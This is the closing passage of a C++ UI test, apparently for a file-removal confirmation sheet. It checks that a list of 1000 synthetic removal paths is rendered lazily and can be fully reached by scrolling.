    const size_t made = h->findAll(ui::byId("removal-path")).size();
    EXPECT_GT(made, 0u);
    EXPECT_LT(made, 100u) << "the files far below are not made";
    std::vector<std::string> seen;
    for (int steps = 0; steps < 5000 && seen.size() < 1000; ++steps) {
        auto paths = h->findAll(ui::byId("removal-path"));
        ASSERT_FALSE(paths.empty());
        for (const auto& p : paths)
            if (std::find(seen.begin(), seen.end(), p.text()) == seen.end()) seen.push_back(p.text());
        const std::string last = paths.back().text();
        h->scrollTo(ui::byPredicate([last](const ui::Found& f) { return f.identifier() == "removal-path" && f.text() == last; }));
    }
    ASSERT_EQ(seen.size(), 1000u);
    for (size_t i = 0; i < seen.size(); ++i) EXPECT_EQ(seen[i], "/many/" + std::to_string(i));
    EXPECT_TRUE(h->find(ui::byId("removal-note")));
    EXPECT_TRUE(h->find(ui::byId("sheet-main")).isEnabled());
}

}  // namespace
}  // namespace mv
